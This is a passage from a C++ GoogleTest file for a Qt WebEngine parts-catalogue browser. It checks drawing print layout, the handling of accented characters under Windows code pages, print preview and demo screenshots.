// print template and style sheet (which ask for landscape sheets and a picture as wide as the
// sheet: a wide drawing then spilled its title block onto a second sheet).
TEST_F(BrowserTest, DrawingPrintsWholeOnOneSheetTurnedToSuitIt)
{
    // The demo catalogue's own print template, style sheet and logo are used, so the test covers
    // the layout the catalogue ships with.
    const QString demo = kxtest::sourceDir() + QStringLiteral("/demo/catalogue/dati/");
    for (const char *f : {"stampa.htm", "stile.css", "logo.bmp"})
        ASSERT_TRUE(QFile::copy(demo + QLatin1String(f), folder + u'/' + QLatin1String(f)));
    // Each case names a picture, its size and whether its sheet must be landscape: wider than tall
    // turns the sheet, square and tall do not, small or SVG alike.
    const struct
    {
        const char *picture;
        QSize size;
        bool landscape;
    } cases[] = {
        {"wide.jpg", {1600, 1200}, true},  {"tall.png", {1200, 1600}, false},
        {"square.png", {900, 900}, false}, {"small.png", {320, 200}, true},
        {"wide.svg", {2400, 1600}, true},  {"tall.svg", {700, 1100}, false},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.picture);
        const QString name = QLatin1String(c.picture);
        writeDrawing(folder + u'/' + name, c.size);
        const auto sheets = printDrawing(folder, name);
        ASSERT_EQ(sheets.size(), 1);
        const kxtest::PdfSheet &s = sheets.first();
        EXPECT_EQ(s.landscape(), c.landscape);
        // The whole frame on the sheet, undistorted, filling the room the sheet has for it.
        const QRect frame = s.bounds(kxtest::IsRed);
        ASSERT_FALSE(frame.isNull()) << "the picture is printed";
        // The printed frame must keep the picture's proportions within 4%; e.g. 1600 by 1200 gives
        // 1.333, so 1.28 to 1.39 pass.
        const double aspect = double(c.size.width()) / c.size.height();
        EXPECT_NEAR(double(frame.width()) / frame.height(), aspect, 0.04 * aspect);
        // 28.3 points per margin take the room the sheet has for the picture.
        const QSizeF inner = s.points - QSizeF(2 * 28.3, 2 * 28.3); // 10 mm margins
        // The picture must nearly fill that room across, or fill most of it in height.
        EXPECT_TRUE(frame.width() > 0.93 * inner.width() || frame.height() > 0.75 * inner.height())
            << frame.width() << "x" << frame.height() << " on " << s.points.width() << "x"
            << s.points.height();
        // The title block in the frame's bottom right corner, on the same sheet.
        const QRect corner(frame.x() + frame.width() * 13 / 20, frame.y() + frame.height() * 5 / 6,
                           frame.width() / 4, frame.height() / 10);
        EXPECT_GT(s.inkShare(corner), 0.9) << "the title block";
    }
}

// The demo's vector drawing (kestrix-sample --svg) prints on one sheet, and not blank.
TEST_F(BrowserTest, VectorDrawingOfTheDemoPrintsOnOneSheet)
{
    const QString demo = kxtest::sourceDir() + QStringLiteral("/demo/catalogue/dati/");
    // The test is skipped when the demo has no SVG drawing.
    if (!QFileInfo::exists(demo + "TR-135.svg")) GTEST_SKIP() << "no vector drawing in the demo";
    for (const char *f : {"stampa.htm", "stile.css", "logo.bmp", "TR-135.svg"})
        ASSERT_TRUE(QFile::copy(demo + QLatin1String(f), folder + u'/' + QLatin1String(f)));
    const auto sheets = printDrawing(folder, QStringLiteral("TR-135.svg"));
    ASSERT_EQ(sheets.size(), 1);
    const kxtest::PdfSheet &s = sheets.first();
    EXPECT_TRUE(s.landscape()) << "a wide drawing";
    // Below the page's title bar the drawing's lines cover a good part of the sheet.
    const QRect lower(0, s.picture.height() / 4, s.picture.width(), s.picture.height() * 3 / 4);
    // More than 1% ink there means the drawing's lines were printed.
    EXPECT_GT(s.inkShare(lower), 0.01);
}

QByteArray corpus(const QString &rel)
{
    // Reads a sample file saved on Windows from the source tree's test corpus.
    return kxtest::readFile(kxtest::sourceDir() + QStringLiteral("/tests/corpus/windows/") + rel);
}

// Templates saved by Windows HTML editors (a charset meta in either form, or none) and a list
// made on Windows: the search and print pages show every accented letter and "€" as written,
// whatever the system's code page.
TEST_F(BrowserTest, WindowsTemplatesShowEveryCharacter)
{
    QImage img(40, 30, QImage::Format_RGB32);
    img.fill(Qt::blue);
    ASSERT_TRUE(img.save(folder + "/E1.png"));
    // The list made on Windows replaces the one SetUp wrote.
    EXPECT_TRUE(kxtest::writeFile(folder + "/assiemi.xml", corpus("lists/assiemi.xml")));
    const QString rows = QStringLiteral("Array.from(document.querySelectorAll('#righe td'))"
                                        ".map(function(e){return e.textContent;})");
    const QString note = QStringLiteral("document.getElementById('nota').textContent");
    // Each template set is paired with the note text its pages must show; only the set with a
    // charset meta carries the extra "Œ".
    struct Case
    {
        const char *templates;
        QString note;
    } cases[] = {
        {"meta-http-equiv", QStringLiteral("Qualità garantita €")},
        {"meta-charset", QStringLiteral("Qualità garantita € Œ")},
        {"no-meta", QStringLiteral("Qualità garantita €")},
    };
    // Ten cells, five per row for A1 and A2, every accented letter and "€" as written in the list
    // and templates.
    const QStringList wantRows = {
        "A1", "Guarnizione è € – perché", "Qualità garantita", "12.50", "è €",
        "A2", "Cuscinetto «ß» Œ",         "Ø 40 mm",           "7.00",  "è €"};
    // Two code page values times three template sets give six windows, each checked on the search
    // page and then the print page.
    for (const char *codePage : {"65001", "1252"}) {
        qputenv("KESTRIX_CODEPAGE", codePage);
        for (const auto &c : cases) {
            const QString label = QString::fromLatin1(codePage) + u' ' + c.templates;
            // All three templates of the set replace those in the data folder before the window is
            // made.
            for (const char *name : {"ricerca.htm", "dettaglio.htm", "stampa.htm"})
                EXPECT_TRUE(kxtest::writeFile(
                    folder + u'/' + name,
                    corpus(QStringLiteral("templates/") + c.templates + u'/' + name)));
            // A fresh window for each case, so nothing carries over from the previous one.
            frmBrowser w;
            w.show();
            ASSERT_TRUE(w.EnsureBrowser());
            QSignalSpy ready(&w, &frmBrowser::searchPageReady);
            w.CaricaRicerca(QStringLiteral("*"), QString(), QString());
            ASSERT_TRUE(waitReady(w, ready)) << label.toStdString();
            EXPECT_EQ(w.evaluate(note).toString(), c.note) << label.toStdString();
            EXPECT_EQ(w.evaluate(rows).toStringList(), wantRows) << label.toStdString();
            // The page is decoded as UTF-8 whatever the template declares and whatever the code
            // page.
            EXPECT_EQ(w.evaluate(QStringLiteral("document.characterSet")).toString(),
                      QStringLiteral("UTF-8"))
                << label.toStdString();

            const auto page = kx::pages::MakePrintPage(folder, QStringLiteral("E1.png"));
            ASSERT_TRUE(page);
            QSignalSpy loaded(w.browser(), &QWebEngineView::loadFinished);
            w.browser()->setUrl(QUrl::fromLocalFile(*page));
            ASSERT_TRUE(loaded.wait(20000)) << label.toStdString();
            EXPECT_EQ(w.evaluate(note).toString(), c.note) << label.toStdString();
            EXPECT_EQ(w.evaluate(QStringLiteral("document.images[0].naturalWidth")).toInt(), 40)
                << label.toStdString();
        }
    }
    // Restores the code page value SetUp uses.
    qputenv("KESTRIX_CODEPAGE", "65001");
}

TEST_F(BrowserTest, PrintPreviewShowsThePage)
{
    frmBrowser w;
    w.show();
    ASSERT_TRUE(w.EnsureBrowser());
    QSignalSpy loaded(w.browser(), &QWebEngineView::loadFinished);
    w.browser()->setUrl(QUrl::fromLocalFile(folder + "/altra.htm"));
    ASSERT_TRUE(loaded.wait(20000));

    // Stays -1 unless the preview was found with pages.
    int pages = -1;
    QTimer poll;
    // Stampa opens a modal preview dialog; the poll waits until its preview widget has pages,
    // records the count and rejects the dialog so Stampa returns.
    QObject::connect(&poll, &QTimer::timeout, [&] {
        auto *preview = qobject_cast<QPrintPreviewDialog *>(QApplication::activeModalWidget());
        if (!preview) return;
        auto *widget = preview->findChild<QPrintPreviewWidget *>();
        if (!widget || widget->pageCount() == 0) return;
        poll.stop();
        pages = widget->pageCount();
        preview->reject();
    });
    poll.start(100);
    // A last-resort close of whatever modal widget is up after 60 s keeps the test from hanging.
    QTimer::singleShot(60000, &poll, [&] {
        if (auto *m = QApplication::activeModalWidget()) m->close();
    });
    w.Stampa();
    // altra.htm fits on a single page.
    EXPECT_EQ(pages, 1);
}

// The search window on the demo catalogue, saved for a look: <build>/screens/search-window.png.
TEST_F(BrowserTest, DemoCatalogueScreenshot)
{
    const QString demo = kxtest::sourceDir() + QStringLiteral("/demo/catalogue");
    // The test is skipped without the demo catalogue's first list.
    if (!QFileInfo::exists(demo + "/lists/1/assiemi-0.xml")) GTEST_SKIP() << "no demo catalogue";
    const QDir dati(demo + "/dati");
    // Every file of the demo's data folder replaces any file of the same name from SetUp.
    for (const QString &f : dati.entryList(QDir::Files)) {
        QFile::remove(folder + u'/' + f);
        QFile::copy(dati.filePath(f), folder + u'/' + f);
    }
    QFile::remove(folder + "/assiemi.xml");
    ASSERT_TRUE(QFile::copy(demo + "/lists/1/assiemi-0.xml", folder + "/assiemi.xml"));
    // In English, with the demo's own texts.
    QFile::remove(folder + "/Prova.ini");
    // The demo's texts become Prova.ini, the ini named after the program.
    ASSERT_TRUE(QFile::copy(dati.filePath("Demo.ini"), folder + "/Prova.ini"));
    kx::viewerState().LanguageSection = QStringLiteral("lingua2");

    frmBrowser w;
    w.resize(1100, 720);
    w.show();
    ASSERT_TRUE(w.EnsureBrowser());
    QSignalSpy ready(&w, &frmBrowser::searchPageReady);
    // "rd-110" is searched, so every listed row belongs to drawing RD-110 and the field comes back
    // in capitals.
    w.CaricaRicerca(QStringLiteral("rd-110"), QString(), QString());
    ASSERT_TRUE(waitReady(w, ready));
    EXPECT_GT(w.evaluate(QStringLiteral("document.querySelectorAll('tbody tr').length")).toInt(),
              0);
    // Every row names its drawing (no placeholder left), under headings in the language shown.
    const auto texts = [&](const char *selector) {
        return w
            .evaluate(QStringLiteral("Array.from(document.querySelectorAll('%1'))"
                                     ".map(function(e){return e.textContent;})")
                          .arg(QLatin1String(selector)))
            .toStringList();
    };
    const QStringList drawings = texts("tbody td.dwg");
    ASSERT_FALSE(drawings.isEmpty());
    for (const QString &d : drawings)
        EXPECT_EQ(d, QStringLiteral("RD-110"));
    // No "$" left anywhere in the page means every placeholder was replaced.
    EXPECT_FALSE(w.evaluate(QStringLiteral("document.body.innerHTML")).toString().contains(u'$'));
    // The column headings come from the lingua2 texts.
    EXPECT_EQ(texts("thead th"),
              (QStringList{"Drawing", "Part number", "Description", "Pos.", "Price"}));
    EXPECT_EQ(w.Valore(QStringLiteral("txtIMG")), QStringLiteral("RD-110"));
    // Let the engine paint the loaded page before the grab.
    QEventLoop settle;
    QTimer::singleShot(1500, &settle, &QEventLoop::quit);
    settle.exec();
    // Screens are saved under the build folder, made first if it is missing.
    const QString out = kxtest::binaryDir() + QStringLiteral("/screens");
    QDir().mkpath(out);
    EXPECT_TRUE(w.grab().save(out + "/search-window.png"));

    // The print page of one drawing, in the same window.
    const auto page = kx::pages::MakePrintPage(folder, QStringLiteral("RD-110.jpg"));
    ASSERT_TRUE(page);
    QSignalSpy loaded(w.browser(), &QWebEngineView::loadFinished);
    w.browser()->setUrl(QUrl::fromLocalFile(*page));
    ASSERT_TRUE(loaded.wait(20000));
    EXPECT_GT(
        w.evaluate(QStringLiteral("document.querySelector('figure img').naturalWidth")).toInt(), 0);
    // Another pause so the print page is painted before the second grab.
    QEventLoop settle2;
    QTimer::singleShot(1500, &settle2, &QEventLoop::quit);
    settle2.exec();
    EXPECT_TRUE(w.grab().save(out + "/print-window.png"));
}

int main(int argc, char **argv)
{
    // The shared runner from BrowserTestMain.h takes the place of gtest's default main.
    return kxtest::RunBrowserTests(argc, argv);
}
